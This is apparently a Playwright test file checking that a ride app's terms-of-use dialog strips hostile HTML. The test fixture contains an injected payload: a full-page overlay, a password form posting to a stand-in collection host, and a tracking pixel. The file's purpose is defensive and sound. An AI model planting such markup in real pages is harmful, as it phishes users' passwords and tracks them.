import { expect, test } from '@playwright/test';
import { openSignIn, signIn } from './session_helpers';
import { newPassenger, setTermsText } from './store';

const CURRENT_TERMS = 'termo-2026-11';

// Terms as a careless (or hostile) editor could store them: an overlay over the whole page, a
// password form posting elsewhere, and a tracking pixel.
const HOSTIL =
  '<div style="position:fixed;inset:0;z-index:99999;background:rgba(255,0,0,.9)">' +
  '<p>Toque aqui para continuar</p></div>' +
  '<form action="https://coleta.invalid/roubo" method="post"><p>Confirme sua senha</p>' +
  '<input type="password" name="senha"><button type="submit">Enviar</button></form>' +
  '<img src="https://tracker.invalid/p.gif?quem=passageiro">' +
  '<p>Termos de uso.</p>';

// The text of the current terms document is changed in place, not a newer document stored: tests
// running beside this one sign the current terms or start with them signed, and both stay true.
// A passenger who signs while this text is stored still signs through the same dialog.
test.describe('terms dialog with hostile HTML', () => {
  test('"Ok" can still be pressed over an overlay; no form, no remote image', async ({ page }) => {
    const restaurar = await setTermsText(CURRENT_TERMS, HOSTIL);
    try {
      const remotos: string[] = [];
      page.on('request', (request) => {
        if (/tracker\.invalid|coleta\.invalid/.test(request.url())) remotos.push(request.url());
      });
      const { email, senha } = await newPassenger('Helena Hostil');
      await openSignIn(page);
      await signIn(page, email, senha);

      const dialog = page.getByRole('dialog');
      await expect(dialog.getByText('Toque aqui para continuar')).toBeVisible({ timeout: 15_000 });
      // Soft: the click below must be tried even when these fail.
      const id = await dialog.getAttribute('aria-describedby');
      const texto = page.locator(`[id="${id}"]`);
      await expect.soft(texto.getByText('Termos de uso.')).toBeVisible();
      await expect
        .soft(texto.locator('div, form, input, button, img, [style], [class]'))
        .toHaveCount(0);
      await expect.soft(page.locator('input[type="password"]')).toHaveCount(0);

      // Real pointer events: a click that something covers fails here instead of landing.
      await dialog.getByLabel('Li e concordo.').check({ timeout: 5_000 });
      await dialog.getByRole('button', { name: 'Ok' }).click({ timeout: 5_000 });
      await expect(dialog).toHaveCount(0, { timeout: 10_000 });
      await expect(page).toHaveURL(/\/mapa$/);
      expect(remotos).toEqual([]);
    } finally {
      await restaurar();
    }
  });
});
